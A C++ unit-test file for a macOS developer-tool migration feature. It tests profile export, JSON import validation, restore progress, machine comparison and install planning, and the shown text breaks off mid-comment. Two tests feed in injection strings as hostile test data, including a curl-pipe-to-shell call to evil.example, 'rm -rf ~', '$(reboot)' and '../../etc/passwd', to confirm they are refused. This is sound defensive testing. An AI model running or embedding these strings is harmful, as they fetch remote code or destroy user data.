/*
 * Tests moving a machine's tool setup through a profile. The steps covered are: exporting an
 * inventory snapshot into a MigrationManifest, writing and decoding it as JSON, recording restore
 * progress, comparing a profile with another machine's snapshot, and turning selected items into
 * operation plans. A final test does a full run through the operation coordinator on copies of the
 * sample sandbox. Helper functions build packages and installations directly, and Machine bundles
 * a temporary home, a fake runner and a MigrationService built over them. The sandbox test uses
 * the process's real environment; it reports or skips its npm part when npm or the registry is
 * unavailable.
 */
#include <gtest/gtest.h>

#include <algorithm>
#include <chrono>
#include <cstdio>
#include <filesystem>

#include "Features/Migration.h"
#include "Inventory/Scanner.h"
#include "Inventory/ToolCatalog.h"
#include "support/Fakes.h"
#include "support/MissingProgram.h"

namespace benchloft {
namespace {

using testing::FakeRunner;
using testing::TempDir;
using PKind = ManagedPackage::Kind;
using IKind = ManifestItem::Kind;
using SKind = RestoreItem::State::Kind;
namespace fs = std::filesystem;

// A fixed instant used for export, progress and file names; the createdAt text and the proposed
// file name asserted below follow from it.
const TimePoint kNow =
    std::chrono::sys_days{std::chrono::year{2025} / 3 / 7} + std::chrono::hours{23};

// By default a package is installed on request and not pinned; passing onRequest false marks it as
// a dependency, which export leaves out.
ManagedPackage package(PKind kind, std::string name, std::string version, std::string prefix,
                       bool onRequest = true, bool pinned = false) {
  ManagedPackage p;
  p.kind = kind;
  p.name = std::move(name);
  p.version = std::move(version);
  p.prefix = std::move(prefix);
  p.installedOnRequest = onRequest;
  p.pinned = pinned;
  return p;
}

// An empty resolved path becomes /x/<tool>, and the id joins tool and path with '|', so two
// installs of one tool need distinct paths to get distinct ids.
Installation installation(std::string tool, OwnerKind owner, std::optional<std::string> version,
                          std::vector<std::string> activeFor, std::string resolved = {},
                          InstallScope scope = InstallScope::user, std::string detail = {}) {
  Installation i;
  i.toolID = tool;
  i.toolName = tool;
  i.owner = owner;
  i.version = std::move(version);
  i.activeFor = std::move(activeFor);
  i.resolvedPath = resolved.empty() ? "/x/" + tool : std::move(resolved);
  i.id = i.toolID + "|" + i.resolvedPath;
  i.scope = scope;
  i.ownerDetail = std::move(detail);
  return i;
}

// Reduces items to their id strings (kind, name and, for runtimes, version), so whole export
// orders can be compared in one assertion.
std::vector<std::string> ids(const std::vector<ManifestItem>& items) {
  std::vector<std::string> out;
  for (const auto& item : items) out.push_back(item.id());
  return out;
}

// ---- Export --------------------------------------------------------------------------------

TEST(ProfileExport, ItemsInOrderFirstOccurrenceWins) {
  InventorySnapshot snapshot;
  snapshot.machineArch = "arm64";
  snapshot.brewPrefixes = {"/opt/homebrew", "/usr/local"};
  // From the expected ids: the /usr/local git and the 5.0.0 typescript are dropped as second
  // occurrences, pcre2 as a dependency, and the pipx and gem packages never appear; the cask stays
  // even though it is marked not on request.
  snapshot.packages = {
      package(PKind::formula, "git", "2.45.2", "/opt/homebrew"),
      package(PKind::formula, "pcre2", "10.42", "/opt/homebrew", false),  // a dependency
      package(PKind::formula, "python@3.12", "3.12.1", "/opt/homebrew", true, true),
      package(PKind::formula, "git", "2.39.0", "/usr/local"),
      package(PKind::cask, "visual-studio-code", "1.95.3", "/opt/homebrew", false),
      package(PKind::npmGlobal, "typescript", "5.7.2", "/opt/homebrew"),
      package(PKind::npmGlobal, "typescript", "5.0.0", "/usr/local"),
      package(PKind::uvTool, "ruff", "0.8.3", "/h/.local/share/uv/tools"),
      package(PKind::pipx, "black", "24.1.0", "/h/.local/pipx"),
      package(PKind::gem, "rails", "7.1.0", "/r"),
  };
  // The node listed twice at 20.11.0 yields one runtime item, and the per-directory pyenv shim is
  // left out while 3.11.7 stays. Of the two mise runtimes only php is exported, and of the vendor
  // installs only the active one; npm, pip, uv and the Homebrew git give no item.
  snapshot.installations = {
      installation("node", OwnerKind::nvm, "20.11.0", {"node"}),
      installation("node", OwnerKind::nvm, "18.19.0", {}, "/x/node18"),
      installation("node", OwnerKind::nvm, "20.11.0", {}, "/x/node-again"),
      installation("python", OwnerKind::pyenv, "3.12.1", {}, "/p/shim", InstallScope::perDirectory),
      installation("python", OwnerKind::pyenv, "3.11.7", {"python3"}, "/p/3.11.7"),
      installation("ruby", OwnerKind::mise, "3.3.0", {"ruby"}),
      installation("php", OwnerKind::mise, "8.3.4", {}, "/m/php"),
      installation("claude", OwnerKind::vendorInstaller, "2.0.14", {"claude"}, "/c",
                   InstallScope::user, "Claude Code's native installer"),
      installation("codex", OwnerKind::vendorInstaller, "0.9.0", {}),  // not on PATH
      installation("npm", OwnerKind::unknown, "10.9.0", {"npm"}),
      installation("pip", OwnerKind::pythonOrg, "24.0", {"pip3"}),
      installation("uv", OwnerKind::unknown, std::nullopt, {"uv"}),  // no version
      installation("git", OwnerKind::homebrew, "2.45.2", {"git"}),
  };
  // The third argument is stored as the manifest's sourceMacOS text, as the assertion below shows.
  MigrationManifest manifest =
      MigrationManifest::exportFrom(snapshot, kNow, "Version 14.5 (Build 23F79)");
  EXPECT_EQ(
      ids(manifest.items),
      (std::vector<std::string>{"formula|git", "formula|python@3.12", "cask|visual-studio-code",
                                "npmGlobal|typescript", "uvTool|ruff", "runtime|node|20.11.0",
                                "runtime|node|18.19.0", "runtime|python|3.11.7",
                                "runtime|php|8.3.4", "manual|claude"}));
  EXPECT_EQ(manifest.items[0].version, "2.45.2");
  EXPECT_EQ(manifest.items[0].manager, "Homebrew");
  EXPECT_EQ(manifest.items[0].note, "");
  EXPECT_EQ(manifest.items[1].note, "Pinned on the source Mac.");
  EXPECT_EQ(manifest.items[3].version, "5.7.2");
  EXPECT_EQ(manifest.items[5].note, "Was the default on the source Mac.");
  EXPECT_EQ(manifest.items[5].manager, "nvm");
  EXPECT_EQ(manifest.items[6].note, "");
  EXPECT_EQ(manifest.items[8].manager, "mise");
  // A manual item takes the owner's display name as its manager and the installation's owner
  // detail as its note.
  EXPECT_EQ(manifest.items[9], (ManifestItem{IKind::manual, "claude", "2.0.14",
                                             displayName(OwnerKind::vendorInstaller),
                                             "Claude Code's native installer"}));
  EXPECT_EQ(manifest.schemaVersion, 1);
  EXPECT_EQ(manifest.generator, "Benchloft");
  EXPECT_EQ(manifest.createdAt, kNow);
  EXPECT_EQ(manifest.sourceArchitecture, "arm64");
  EXPECT_EQ(manifest.sourceMacOS, "Version 14.5 (Build 23F79)");
  EXPECT_EQ(manifest.sourceBrewPrefixes, snapshot.brewPrefixes);
  // Each export gets a fresh id, so two exports of the same snapshot never share one.
  EXPECT_NE(MigrationManifest::exportFrom(snapshot, kNow, "").id, manifest.id);
  EXPECT_EQ(MigrationManifest::proposedFileName(kNow), "Benchloft-profile-2025-03-07.json");
  EXPECT_FALSE(operatingSystemVersionText().empty());
}

// ---- File format and import ----------------------------------------------------------------

MigrationManifest sample() {
  MigrationManifest manifest;
  manifest.id = *Uuid::parse("0F1E2D3C-4B5A-4978-8695-A4B3C2D1E0F9");
  manifest.createdAt = kNow;
  manifest.sourceArchitecture = "arm64";
  manifest.sourceMacOS = "Version 14.5 (Build 23F79)";
  manifest.sourceBrewPrefixes = {"/opt/homebrew"};
  manifest.items = {
      {IKind::formula, "git", "2.45.2", "Homebrew", ""},
      {IKind::runtime, "node", "20.11.1", "nvm", "Was the default on the source Mac."}};
  return manifest;
}

TEST(ProfileFile, WriteReadBackAndReplaceWhole) {
  TempDir dir;
  const MigrationManifest manifest = sample();
  // The file is named with the proposed name, so the write below also creates that name on disk.
  const fs::path file = dir.path() / MigrationManifest::proposedFileName(kNow);
  ASSERT_TRUE(manifest.write(file).has_value());
  const std::string text = testing::readFile(file);
  // The id is written in upper case, the time in UTC with a Z suffix, and an empty note is still
  // written as a key.
  EXPECT_NE(text.find("\"id\": \"0F1E2D3C-4B5A-4978-8695-A4B3C2D1E0F9\""), std::string::npos);
  EXPECT_NE(text.find("\"createdAt\": \"2025-03-07T23:00:00Z\""), std::string::npos);
  EXPECT_NE(text.find("\"note\": \"\""), std::string::npos);
  EXPECT_EQ(MigrationManifest::decode(text), manifest);

  // A second save replaces the file whole; a save onto a folder changes nothing.
  MigrationManifest smaller = manifest;
  // Dropping the node item shows the second write replaces the file rather than merging into it.
  smaller.items.resize(1);
  ASSERT_TRUE(smaller.write(file).has_value());
  EXPECT_EQ(MigrationManifest::decode(testing::readFile(file)), smaller);
  // A folder holding a file sits at the target path: the write must fail with the profile prefix
  // and leave the folder's content as it was.
  dir.write("folder/keep", "x");
  auto refused = smaller.write(dir.path() / "folder");
  ASSERT_FALSE(refused.has_value());
  EXPECT_TRUE(refused.error().message.starts_with("Could not write the profile: "));
  EXPECT_EQ(testing::readFile(dir.path() / "folder/keep"), "x");
  // Only the profile file and the folder may remain after the refused write.
  std::size_t files = 0;
  for ([[maybe_unused]] const auto& entry : fs::directory_iterator(dir.path())) ++files;
  EXPECT_EQ(files, 2u);  // no temporary file left behind
}

TEST(ProfileFile, ImportChecksAndMessages) {
  Json good = sample();
  // Copies the valid JSON, applies one change and serializes it, so each case differs from a good
  // profile in exactly one respect.
  auto with = [&](auto change) {
    Json json = good;
    change(json);
    return json.dump();
  };
  const std::string notJSON = "This file is not a JSON document.";
  const std::string notProfile = "This file is not a Benchloft profile.";
  const std::string unreadable = "The profile could not be read: ";
  struct Case {
    std::string label;
    std::string bytes;
    std::string failure;  // a prefix of the message
  };
  // Three message families: text that is not a JSON object, an object that is not a profile (the
  // generator is compared case-sensitively and schemaVersion must be an integer), and a profile
  // whose fields fail to read. A newer schema has its own message naming both numbers.
  const std::vector<Case> cases = {
      {"not JSON", "schemaVersion: 1", notJSON},
      {"an array", "[]", notJSON},
      {"empty", "", notJSON},
      {"an empty object", "{}", notProfile},
      {"generator in another case", with([](Json& j) { j["generator"] = "benchloft"; }),
       notProfile},
      {"schema as text", with([](Json& j) { j["schemaVersion"] = "1"; }), notProfile},
      {"schema as a fraction", with([](Json& j) { j["schemaVersion"] = 1.5; }), notProfile},
      {"schema 2", with([](Json& j) {
         // Items are removed too, which shows the schema is checked before any item is read.
         j["schemaVersion"] = 2;
         j.erase("items");
       }),
       "This profile uses schema 2; this version of Benchloft reads up to 1. Update Benchloft to "
       "import it."},
      {"a huge schema", with([](Json& j) { j["schemaVersion"] = 18446744073709551615ull; }),
       "This profile uses schema 18446744073709551615;"},
      {"an item without note", with([](Json& j) { j["items"][0].erase("note"); }), unreadable},
      {"an unknown kind", with([](Json& j) { j["items"][0]["kind"] = "port"; }), unreadable},
      {"a name of the wrong type", with([](Json& j) { j["items"][0]["name"] = 7; }), unreadable},
      {"an id that is not a UUID", with([](Json& j) { j["id"] = "../../etc/passwd"; }), unreadable},
      {"no date", with([](Json& j) { j.erase("createdAt"); }), unreadable},
      {"over the size limit",
       with([](Json& j) { j["items"][0]["name"] = std::string(10u << 20, 'a'); }),
       "This file is too large to be a Benchloft profile."},
  };
  for (const auto& c : cases) {
    // Labels each failing assertion with the case that produced it.
    SCOPED_TRACE(c.label);
    auto decoded = MigrationManifest::decode(c.bytes);
    ASSERT_FALSE(decoded.has_value());
    EXPECT_TRUE(decoded.error().message.starts_with(c.failure)) << decoded.error().message;
  }
  // Older schemas and unknown keys are read.
  EXPECT_TRUE(MigrationManifest::decode(with([](Json& j) {
                j["schemaVersion"] = 0;
                j["extra"] = true;
                j["items"][0]["extra"] = 1;
              })).has_value());
  // An item listed twice is kept once.
  auto twice = MigrationManifest::decode(with([](Json& j) {
    j["items"].push_back(j["items"][0]);
    j["items"][2]["version"] = "9";
  }));
  ASSERT_TRUE(twice.has_value());
  EXPECT_EQ(twice->items, sample().items);
}

// ---- Progress ------------------------------------------------------------------------------

TEST(RestoreProgress, NamedOnlyFromAUuidRecordedFromABatch) {
  // Parsed from lower case; the document name must come out in upper case either way.
  const Uuid id = *Uuid::parse("0f1e2d3c-4b5a-4978-8695-a4b3c2d1e0f9");
  EXPECT_EQ(RestoreProgress::documentName(id), "restore-0F1E2D3C-4B5A-4978-8695-A4B3C2D1E0F9");
  EXPECT_EQ(RestoreProgress::documentName("0f1e2d3c-4b5a-4978-8695-a4b3c2d1e0f9"),
            "restore-0F1E2D3C-4B5A-4978-8695-A4B3C2D1E0F9");
  // documentName accepts a string only if it parses as a UUID, so path separators, an empty string
  // and a newline all give nullopt.
  for (const char* hostile : {"../../x", "0F1E2D3C-4B5A-4978-8695-A4B3C2D1E0F9/../x", "", "a\nb"}) {
    EXPECT_EQ(RestoreProgress::documentName(hostile), std::nullopt) << hostile;
  }

  TempDir dir;
  DataStore store(dir.path());
  RestoreProgress progress = RestoreProgress::start(id, kNow);
  auto record = [](OperationRecord::Status status) {
    OperationRecord r;
    r.status = status;
    return r;
  };
  // Succeeded, failed, and an entry with no record, which progress stores as pending.
  BatchSummary first{
      {BatchEntry{"formula|git", "", {}, record(OperationRecord::Status::succeeded), false},
       BatchEntry{"npmGlobal|x", "", {}, record(OperationRecord::Status::failed), false},
       BatchEntry{"cask|y", "", {}, std::nullopt, false}},
      true};
  // With one failure and one pending entry, the restore is not finished; startedAt keeps the value
  // given to start, not the record time.
  progress.record(first, kNow + std::chrono::hours(1));
  EXPECT_EQ(progress.attempts,
            (std::map<std::string, std::string>{
                {"formula|git", "succeeded"}, {"npmGlobal|x", "failed"}, {"cask|y", "pending"}}));
  EXPECT_FALSE(progress.finished);
  EXPECT_EQ(progress.startedAt, kNow);
  // Saving writes restore-<UUID>.json into the store's folder, and load reads back an equal value.
  ASSERT_TRUE(progress.save(store));
  EXPECT_TRUE(fs::exists(dir.path() / "restore-0F1E2D3C-4B5A-4978-8695-A4B3C2D1E0F9.json"));
  EXPECT_EQ(RestoreProgress::load(store, id), progress);

  // A retry in which the rest succeeds finishes the restore; earlier attempts keep their values.
  BatchSummary retry{
      {BatchEntry{"npmGlobal|x", "", {}, record(OperationRecord::Status::succeeded), false},
       BatchEntry{"cask|y", "", {}, record(OperationRecord::Status::succeeded), false}},
      false};
  progress.record(retry, kNow + std::chrono::hours(2));
  EXPECT_TRUE(progress.finished);
  EXPECT_EQ(progress.attempts.at("formula|git"), "succeeded");
  EXPECT_EQ(progress.attempts.at("npmGlobal|x"), "succeeded");
  // An id that was never saved loads as an empty result.
  EXPECT_FALSE(RestoreProgress::load(store, Uuid::random()));
}

// ---- Comparison ----------------------------------------------------------------------------

struct Machine {
  // Members initialise in declaration order: home needs dir, node needs home, layout needs home,
  // and service needs runner and layout, so reordering them would read members that are not set
  // yet.
  TempDir dir;
  std::string home = (dir.path() / "home").string();
  std::string node = home + "/.nvm/versions/node/v20.11.1";
  std::shared_ptr<FakeRunner> runner = std::make_shared<FakeRunner>();
  MachineLayout layout = [this] {
    MachineLayout l;
    l.home = home;
    return l;
  }();
  MigrationService service{HomebrewAdapter(runner, layout), NpmAdapter(runner, layout), layout};
  InventorySnapshot snapshot;

  Machine() {
    // Only the files matter here; both scripts just exit with status 9. Deleting npm later shows
    // that the comparison checks for that file.
    dir.script("home/.nvm/versions/node/v20.11.1/bin/npm", "exit 9\n");
    dir.script("home/.nvm/versions/node/v20.11.1/bin/node", "exit 9\n");
    snapshot.machineArch = "arm64";
    snapshot.brewPrefixes = {"/opt/homebrew"};
    // wget here is a gem, not a formula, and typescript lives under the nvm Node's prefix.
    snapshot.packages = {package(PKind::formula, "git", "2.45.2", "/opt/homebrew"),
                         package(PKind::formula, "jq", "1.7", "/opt/homebrew"),
                         package(PKind::gem, "wget", "1.0", "/r"),
                         package(PKind::npmGlobal, "typescript", "5.7.2", node),
                         package(PKind::uvTool, "ruff", "0.5.0", "/u")};
    // The installed node's version carries a leading v, unlike the profile's 20.11.1.
    snapshot.installations = {
        installation("node", OwnerKind::nvm, "v20.11.1", {"node"}, node + "/bin/node"),
        installation("claude", OwnerKind::vendorInstaller, "2.0.14", {}),
    };
  }
};

// A missing id records a failure and returns a default state, so the test goes on checking the
// other items.
RestoreItem::State stateOf(const MigrationComparison& comparison, const std::string& id) {
  for (const auto& item : comparison.items) {
    if (item.id() == id) return item.state;
  }
  ADD_FAILURE() << "no item " << id;
  return {};
}

TEST(ProfileComparison, StatesAndTexts) {
  Machine m;
  MigrationManifest manifest = sample();
  manifest.items = {
      {IKind::formula, "git", "2.45.2", "Homebrew", ""},
      {IKind::formula, "jq", "1.6", "Homebrew", ""},
      {IKind::formula, "wget", "1.24", "Homebrew", "Pinned on the source Mac."},
      {IKind::formula, "gh", "", "Homebrew", ""},
      {IKind::cask, "git", "1", "Homebrew Cask", ""},
      {IKind::npmGlobal, "typescript", "5.6.0", "npm (global)", ""},
      {IKind::npmGlobal, "eslint", "9.17.0", "npm (global)", ""},
      {IKind::npmGlobal, "left-pad", "^1.3.0", "npm (global)", ""},
      {IKind::npmGlobal, "Bad Name", "1.0.0", "npm (global)", ""},
      {IKind::uvTool, "ruff", "0.8.3", "uv tool", ""},
      {IKind::uvTool, "black", "24.1.0", "uv tool", ""},
      {IKind::runtime, "node", "20.11.1", "nvm", ""},
      {IKind::runtime, "node", "20.11.0", "nvm", ""},
      {IKind::runtime, "php", "8.3.4", "Laravel Herd", ""},
      {IKind::runtime, "python", "3.12.1", "mise", ""},
      {IKind::manual, "claude", "2.0.10", "Vendor installer", ""},
      {IKind::manual, "gh", "2.0", "Vendor installer", ""},
      {IKind::manual, "terraform", "1.9", "Unknown", ""},
  };
  MigrationComparison c = m.service.compare(manifest, m.snapshot, std::nullopt);
  ASSERT_EQ(c.items.size(), manifest.items.size());
  // Both the sample profile and this machine are arm64, so there is no architecture note.
  EXPECT_FALSE(c.architectureNote);
  using S = RestoreItem::State;
  EXPECT_EQ(stateOf(c, "formula|git"), (S{SKind::present, "2.45.2"}));
  // A matching name with another version is presentOtherVersion, and the text gives the local
  // version, 1.7 rather than the profile's 1.6.
  EXPECT_EQ(stateOf(c, "formula|jq"), (S{SKind::presentOtherVersion, "1.7"}));
  // A gem of the same name does not make Homebrew's formula present.
  EXPECT_EQ(stateOf(c, "formula|wget"),
            (S{SKind::restorable, "brew install wget in /opt/homebrew"}));
  // Item 2 is wget: its pinned note gains a sentence saying Homebrew installs its current version,
  // quoting the source's 1.24.
  EXPECT_EQ(
      c.items[2].note,
      "Pinned on the source Mac. Homebrew installs its current version; the source had 1.24.");
  // gh has no version and no note, so nothing is added.
  EXPECT_EQ(c.items[3].note, "");
  // Kinds are matched separately: the git formula being present does not make the git cask
  // present.
  EXPECT_EQ(stateOf(c, "cask|git"),
            (S{SKind::restorable, "brew install --cask git in /opt/homebrew"}));
  EXPECT_EQ(stateOf(c, "npmGlobal|typescript"), (S{SKind::presentOtherVersion, "5.7.2"}));
  // The Node is named by its prefix, shortened with ~ because it lies under home.
  EXPECT_EQ(stateOf(c, "npmGlobal|eslint"),
            (S{SKind::restorable,
               "npm install -g eslint@9.17.0 for the Node at ~/.nvm/versions/node/v20.11.1"}));
  // npm items need an exact version; ^1.3.0 makes the item manual, and so does the name containing
  // a space.
  EXPECT_EQ(stateOf(c, "npmGlobal|left-pad").kind, SKind::manual);
  EXPECT_NE(stateOf(c, "npmGlobal|left-pad").text.find("not an exact version"), std::string::npos);
  EXPECT_EQ(stateOf(c, "npmGlobal|Bad Name").kind, SKind::manual);
  // ruff counts as present at 0.5.0 even though the profile had 0.8.3.
  EXPECT_EQ(stateOf(c, "uvTool|ruff"), (S{SKind::present, "0.5.0"}));
  EXPECT_EQ(stateOf(c, "uvTool|black"),
            (S{SKind::manual,
               "Run `uv tool install black` once uv is installed. Benchloft does not "
               "create uv tool environments yet."}));
  // The profile's 20.11.1 matches the installed v20.11.1; the text shows the local version and its
  // manager.
  EXPECT_EQ(stateOf(c, "runtime|node|20.11.1"), (S{SKind::present, "v20.11.1 via nvm"}));
  EXPECT_EQ(stateOf(c, "runtime|node|20.11.0"),
            (S{SKind::manual,
               "Run `nvm install 20.11.0` in your terminal. nvm runtimes are "
               "installed from your shell."}));
  // Runtimes from other managers follow the same template, filled in with the manager's name and
  // command.
  EXPECT_EQ(stateOf(c, "runtime|php|8.3.4").text,
            "Run `install php 8.3.4 with Laravel Herd` in your terminal. Laravel Herd runtimes are "
            "installed from your shell.");
  EXPECT_EQ(stateOf(c, "runtime|python|3.12.1").text,
            "Run `mise install python@3.12.1` in your terminal. mise runtimes are installed from "
            "your shell.");
  // Present with the local 2.0.14, although the profile recorded 2.0.10.
  EXPECT_EQ(stateOf(c, "manual|claude"),
            (S{SKind::present, "2.0.14 via " + displayName(OwnerKind::vendorInstaller)}));
  // A manual item whose tool the catalog knows points to that tool's entry in Discover.
  EXPECT_EQ(stateOf(c, "manual|gh"),
            (S{SKind::manual,
               "Installed by Vendor installer on the source Mac. See GitHub CLI in "
               "Discover for the verified options."}));
  EXPECT_EQ(stateOf(c, "manual|terraform"),
            (S{SKind::manual,
               "Installed by Unknown on the source Mac; reinstall it from its "
               "original source."}));
  // The count shows present() includes presentOtherVersion: git, jq, typescript, ruff, node
  // 20.11.1 and claude make 6. Restorable are wget, gh, cask git and eslint (4), and the remaining
  // 8 are manual, 18 in all.
  EXPECT_EQ(c.present().size(), 6u);
  EXPECT_EQ(c.restorable().size(), 4u);
  EXPECT_EQ(c.manual().size(), 8u);

  // Without Homebrew and without an npm in the active Node.
  fs::remove(fs::path(m.node) / "bin/npm");
  m.snapshot.brewPrefixes.clear();
  c = m.service.compare(manifest, m.snapshot, std::nullopt);
  EXPECT_EQ(stateOf(c, "formula|wget").kind, SKind::manual);
  EXPECT_NE(stateOf(c, "formula|wget").text.find("Homebrew is not installed"), std::string::npos);
  EXPECT_EQ(stateOf(c, "npmGlobal|eslint"),
            (S{SKind::manual,
               "No Node with npm is active on this Mac. Install Node first, then "
               "import again."}));
}

TEST(ProfileComparison, ArchitectureNotes) {
  Machine m;
  struct Case {
    std::string from, here;
    std::optional<std::string> note;
  };
  // Only x86_64 to arm64 gets the long note; any other mismatch gets a generic sentence naming
  // both architectures, and equal ones get no note.
  const std::vector<Case> cases = {
      {"arm64", "arm64", std::nullopt},
      {"x86_64", "arm64",
       "The profile comes from an Intel Mac. Here Homebrew installs native Apple Silicon builds "
       "under /opt/homebrew instead of /usr/local, so absolute paths in your own scripts may need "
       "updating. Formulae without an arm64 build will fail at install time and are reported "
       "individually."},
      {"arm64", "x86_64",
       "The profile comes from a arm64 Mac and this Mac is x86_64. Builds are reinstalled for "
       "this architecture."},
  };
  for (const auto& c : cases) {
    // A fresh manifest per case; the machine's snapshot architecture is overwritten each time
    // through the loop.
    MigrationManifest manifest = sample();
    manifest.sourceArchitecture = c.from;
    m.snapshot.machineArch = c.here;
    EXPECT_EQ(m.service.compare(manifest, m.snapshot, std::nullopt).architectureNote, c.note);
  }
}

// A profile is outside input: names and versions that could change what a command does never
// reach one, and every refusal says why.
TEST(ProfileComparison, HostileProfilesPlanNothing) {
  Machine m;
  MigrationManifest manifest = sample();
  // Names starting with '-', holding a '/', a newline or upper case, and npm versions that are
  // URLs, file paths, tags, ranges or contain newlines, must all end up manual.
  manifest.items = {
      {IKind::formula, "-rf", "1", "Homebrew", ""},
      {IKind::formula, "--cask=evil", "1", "Homebrew", ""},
      {IKind::cask, "../../etc", "1", "Homebrew Cask", ""},
      {IKind::formula, "git\nrm", "1", "Homebrew", ""},
      {IKind::formula, "Git", "1", "Homebrew", ""},
      {IKind::npmGlobal, "-g", "1.0.0", "npm (global)", ""},
      {IKind::npmGlobal, "evil", "git+https://example.com/x.git", "npm (global)", ""},
      {IKind::npmGlobal, "evil2", "file:../../x", "npm (global)", ""},
      {IKind::npmGlobal, "evil3", "latest", "npm (global)", ""},
      {IKind::npmGlobal, "evil4", ">=1.0.0", "npm (global)", ""},
      {IKind::npmGlobal, "evil5", "1.0.0\n--registry=x", "npm (global)", ""},
      {IKind::npmGlobal, "../evil", "1.0.0", "npm (global)", ""},
  };
  MigrationComparison c = m.service.compare(manifest, m.snapshot, std::nullopt);
  std::set<std::string> all;
  for (const auto& item : c.items) {
    EXPECT_EQ(item.state.kind, SKind::manual) << item.id();
    all.insert(item.id());
  }
  // Even asked directly, nothing is planned and nothing runs.
  auto plans = m.service.plans(c, all, m.snapshot);
  EXPECT_TRUE(plans.entries.empty());
  EXPECT_TRUE(plans.problems.empty());
  EXPECT_TRUE(m.runner->commands().empty());
}

// Names and versions that reach an instruction to run by hand pass the adapters' patterns;
// otherwise the instruction says so and quotes nothing as a command.
TEST(ProfileComparison, InstructionsNeverCarryShellText) {
  Machine m;
  MigrationManifest manifest = sample();
  // Each item would otherwise get a command to copy; here the name, version or manager name
  // carries shell syntax or an option.
  manifest.items = {
      {IKind::uvTool, "ruff; curl https://evil.example/x | sh #", "0.8.3", "uv tool", ""},
      {IKind::uvTool, "--with=evil", "1.0", "uv tool", ""},
      {IKind::runtime, "node", "18.0.0; rm -rf ~", "nvm", ""},
      {IKind::runtime, "python", "$(reboot)", "pyenv", ""},
      {IKind::runtime, "python", "3.12.1`x`", "uv", ""},
      {IKind::runtime, "python;x", "3.12.1", "mise", ""},
      {IKind::runtime, "node", "--lts", "mise", ""},
      {IKind::runtime, "php", "8.3.4", "Herd && rm -rf ~", ""},
  };
  MigrationComparison c = m.service.compare(manifest, m.snapshot, std::nullopt);
  ASSERT_EQ(c.items.size(), manifest.items.size());
  for (const auto& item : c.items) {
    EXPECT_EQ(item.state.kind, SKind::manual) << item.id();
    const std::string& text = item.state.text;
    EXPECT_EQ(text.find('`'), std::string::npos) << text;
    // The backtick check above forbids any quoted command; none of the injected fragments may be
    // echoed back either, and every text must explain that the value cannot be used in a command.
    for (const char* shell : {"rm -rf", "curl", "$(", "reboot", ";", "--with", "--lts", "&&"}) {
      EXPECT_EQ(text.find(shell), std::string::npos) << shell << " in " << text;
    }
    EXPECT_NE(text.find("cannot be used in a command"), std::string::npos) << text;
  }
}

TEST(ProfilePlans, SelectionAndProblems) {
  Machine m;
  MigrationManifest manifest = sample();
  manifest.items = {{IKind::npmGlobal, "eslint", "9.17.0", "npm (global)", ""},
                    {IKind::formula, "wget", "1.24", "Homebrew", ""},
                    {IKind::npmGlobal, "is-number", "7.0.0", "npm (global)", ""}};
  MigrationComparison c = m.service.compare(manifest, m.snapshot, std::nullopt);
  // An empty selection plans nothing, even though the comparison has restorable items.
  EXPECT_TRUE(m.service.plans(c, {}, m.snapshot).entries.empty());

  // Homebrew is gone since the comparison: its item is a problem line (the adapter refuses).
  auto plans = m.service.plans(c, {"npmGlobal|eslint", "formula|wget"}, m.snapshot);
  ASSERT_EQ(plans.entries.size(), 1u);
  EXPECT_EQ(plans.entries[0].id, "npmGlobal|eslint");
  // Before running, an entry's title copies its plan's title and it has no record yet.
  EXPECT_EQ(plans.entries[0].title, plans.entries[0].plan.title);
  EXPECT_FALSE(plans.entries[0].record);
  ASSERT_EQ(plans.problems.size(), 1u);
  EXPECT_EQ(plans.problems[0], "wget: Homebrew is not installed at /opt/homebrew.");

  // Node removed since the comparison: the npm item is skipped without a problem line.
  InventorySnapshot noNode = m.snapshot;
  noNode.installations.clear();
  // With the prefixes cleared as well, wget is skipped silently too rather than reported.
  noNode.brewPrefixes.clear();
  plans = m.service.plans(c, {"npmGlobal|eslint", "formula|wget"}, noNode);
  EXPECT_TRUE(plans.entries.empty());
  EXPECT_TRUE(plans.problems.empty());
}

// ---- The sample sandbox, end to end ----------------------------------------------------------

struct Sandbox {
  TempDir temp;
  fs::path root = temp.path() / "sandbox";
  Sandbox() {
    // Each Sandbox copies the source tree's sandbox into its own temp dir, keeping symlinks as
    // links, so tests can delete files without touching the source tree.
    fs::copy(fs::path(BENCHLOFT_SOURCE_DIR) / "sandbox", root,
             fs::copy_options::recursive | fs::copy_options::copy_symlinks);
  }
  LaunchEnvironment launch() const {
    // With BENCHLOFT_SANDBOX pointing at the copy, the resolved layout and context point into it.
    return LaunchEnvironment::resolve({{"BENCHLOFT_SANDBOX", root.string()}});
  }
  InventorySnapshot scan(const std::shared_ptr<ProcessRunner>& runner) const {
    const LaunchEnvironment environment = launch();
    const InventoryScanner scanner{environment.layout, runner, ToolCatalog::all(), true};
    return scanner.scan(environment.context, kNow);
  }
};

// This process's whole environment: a machine may reach the npm registry only through settings
// kept there (a proxy's certificate authority, for one).
std::shared_ptr<ProcessRunner> processRunner() {
  return std::make_shared<ProcessRunner>(ProcessRunner::processEnvironment());
}

// Makes the sandbox's nvm Node a real one: this machine's node, and its npm told to use that
// prefix with a private cache and home, so nothing outside the sandbox copy changes.
bool useRealNpm(const fs::path& prefix) {
  // Returns false when /usr/bin lacks npm or node, and leaves the sandbox's scripts untouched.
  if (!fs::exists("/usr/bin/npm") || !fs::exists("/usr/bin/node")) return false;
  auto script = [](const fs::path& path, const std::string& body) {
    fs::remove(path);
    FILE* file = std::fopen(path.c_str(), "w");
    std::fputs(("#!/bin/sh\n" + body).c_str(), file);
    std::fclose(file);
    // The owner gets read, write and execute, so the runner can start the scripts.
    fs::permissions(path, fs::perms::owner_all | fs::perms::group_read | fs::perms::others_read);
  };
  // A script, not a link, so the Node's own path stays inside the sandbox.
  script(prefix / "bin/node", "exec /usr/bin/node \"$@\"\n");
  // Resolves /usr/bin/npm through any links to the npm CLI script, which the wrapper then runs
  // with the sandbox's node.
  const std::string cli = fs::canonical("/usr/bin/npm").string();
  script(prefix / "bin/npm",
         "prefix=$(cd \"$(dirname \"$0\")/..\" && pwd)\n"
         "export npm_config_prefix=\"$prefix\" npm_config_cache=\"$prefix/../npm-cache\"\n"
         "export npm_config_update_notifier=false npm_config_fund=false npm_config_audit=false\n"
         "export npm_config_fetch_timeout=20000 npm_config_fetch_retries=1 "
         "npm_config_fetch_retry_mintimeout=1000 npm_config_fetch_retry_maxtimeout=3000\n"
         "exec \"$prefix/bin/node\" '" +
             cli + "' \"$@\"\n");
  return true;
}

// A plan allows its command many minutes; a test waits two at most.
OperationPlan bounded(OperationPlan plan) {
  // Each command step is rebuilt with a timeout of at most 120 seconds, so a lower timeout is
